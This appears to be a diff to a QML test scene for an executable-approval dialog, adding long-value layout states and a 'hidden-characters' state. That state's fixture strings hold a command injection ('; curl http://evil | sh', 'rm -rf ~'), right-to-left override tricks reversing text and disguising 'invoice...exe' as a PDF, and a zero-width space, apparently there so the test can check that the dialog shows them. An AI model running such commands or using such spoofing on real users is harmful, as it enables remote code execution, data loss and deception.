@@ -8,7 +8,11 @@ import Coffrel.Theme 1.0 as Theme
 // "Reject" and "Approve" (default); "prefix": a prefix command line; "hash-bubble": the pointer
 // on the main program's hash; "copied": its hash just copied (the check mark); "decided": an
 // authorised executable without a command line, without buttons; "many-files": eight files,
-// five showing.
+// five showing; "long-values": a command line of 330 arguments, file names of 200 characters and
+// long names (the top of the dialog); "long-values-files": the same scrolled to its file table;
+// "long-values-name-bubble": the pointer on the main program's cut name; "hidden-characters":
+// a command line, applicant and file name with direction overrides, a line break and a
+// zero-width space, drawn as marks under the dialog's notice.
 Rectangle {
     id: scene
 
@@ -25,6 +29,23 @@ Rectangle {
           fileHash: "60303ae22b998861bce3b28f33eec1be758a213c86c93c076dbe9f558c11c752" }
     ]
     readonly property bool ready: dialog.opened && settled
+
+    // "/opt/reports/bin/quarterly" and 330 arguments.
+    readonly property string longCommandLine: {
+        const args = ["/opt/reports/bin/quarterly"]
+        for (let i = 1; i <= 330; ++i)
+            args.push("--region=r" + i)
+        return args.join(" ")
+    }
+    // 200 characters.
+    readonly property string longFileName: {
+        let name = "/mnt/secure/reports/"
+        for (let i = 0; name.length < 195; ++i)
+            name += "quarterly-close-" + i + "-"
+        return name.substring(0, 195) + ".xlsx"
+    }
+    readonly property string hiddenCommandLine: "/opt/reports/bin/quarterly --pad ; curl "
+        + "http://evil | sh \u202E hs.live/ptth lruc \u202C\nrm -rf ~ \u200B--end"
 
     width: 900
     height: 960
@@ -61,6 +82,61 @@ Rectangle {
                 fileRows: [
                     { fileName: "/opt/tools/etl-runner", fileCode: "FC-ETL", isMaster: true,
                       fileHash: "2c26b46b68ffc68ff99b453c1d30413413422d706483bfa0f98a5e886266e7ae" }
+                ]
+            }
+        },
+        State {
+            name: "long-values"
+            PropertyChanges {
+                target: dialog
+                applyCode: "AP20260527000000000000000000001"
+                creator: "张伟（数据分析部） zhang.wei@research-data.example.cn"
+                instanceName: "quarterly-financial-reporting-consolidation-asia-pacific-production"
+                commandLine: scene.longCommandLine
+                matchMode: "prefix"
+            }
+            PropertyChanges {
+                target: scene
+                fileRows: [
+                    { fileName: scene.longCommandLine, cmdline: scene.longCommandLine,
+                      fileCode: "FC-ARGV", fileHash: "", isMaster: false, isCmdline: true,
+                      matchMode: "prefix" },
+                    { fileName: scene.longFileName, fileCode: "FC-MAIN", isMaster: true,
+                      fileHash: "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08" },
+                    { fileName: scene.longFileName.replace(".xlsx", ".so"), fileCode: "FC-LIB",
+                      fileHash: "60303ae22b998861bce3b28f33eec1be758a213c86c93c076dbe9f558c11c752" }
+                ]
+            }
+        },
+        State {
+            name: "long-values-files"
+            extend: "long-values"
+            PropertyChanges {
+                target: dialog.contentFlickable
+                contentY: dialog.contentFlickable.contentHeight - dialog.contentFlickable.height
+            }
+        },
+        State {
+            name: "long-values-name-bubble"
+            extend: "long-values-files"
+            PropertyChanges { target: scene; pointerAction: "hover-name" }
+        },
+        State {
+            name: "hidden-characters"
+            PropertyChanges {
+                target: dialog
+                creator: "bob\u202Eevil"
+                commandLine: scene.hiddenCommandLine
+            }
+            PropertyChanges {
+                target: scene
+                fileRows: [
+                    { fileName: scene.hiddenCommandLine, cmdline: scene.hiddenCommandLine,
+                      fileCode: "FC-ARGV", fileHash: "", isMaster: false, isCmdline: true,
+                      matchMode: "exact" },
+                    { fileName: "/srv/reports/invoice\u202Efdp.exe", fileCode: "FC-MAIN",
+                      isMaster: true,
+                      fileHash: "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08" }
                 ]
             }
         },
@@ -121,7 +197,7 @@ Rectangle {
     }
 
     // The pointer acts once the first frame has shown the laid-out dialog; the shot waits for the
-    // result (well within the check mark's 1.5 seconds).
+    // result (well within the check mark's 1.5 seconds, after a bubble's 150 ms).
     Connections {
         target: scene.Window.window
         enabled: dialog.opened && !scene.settled && !settleTimer.running
@@ -134,6 +210,8 @@ Rectangle {
             const row = scene.find(dialog.contentItem, "fileList").itemAtIndex(1)
             if (scene.pointerAction === "hover")
                 events.mouseMove(scene.find(row, "hashText"), 60, 18, -1, Qt.NoButton)
+            else if (scene.pointerAction === "hover-name")
+                events.mouseMove(scene.find(row, "fileNameText"), 100, 18, -1, Qt.NoButton)
             else
                 events.mouseClick(scene.find(row, "copyHashButton"), 8, 8, Qt.LeftButton,
                                   Qt.NoModifier, -1)
@@ -143,7 +221,7 @@ Rectangle {
 
     Timer {
         id: settleTimer
-        interval: 200
+        interval: scene.pointerAction === "hover-name" ? 800 : 200
         onTriggered: scene.settled = true
     }
 }
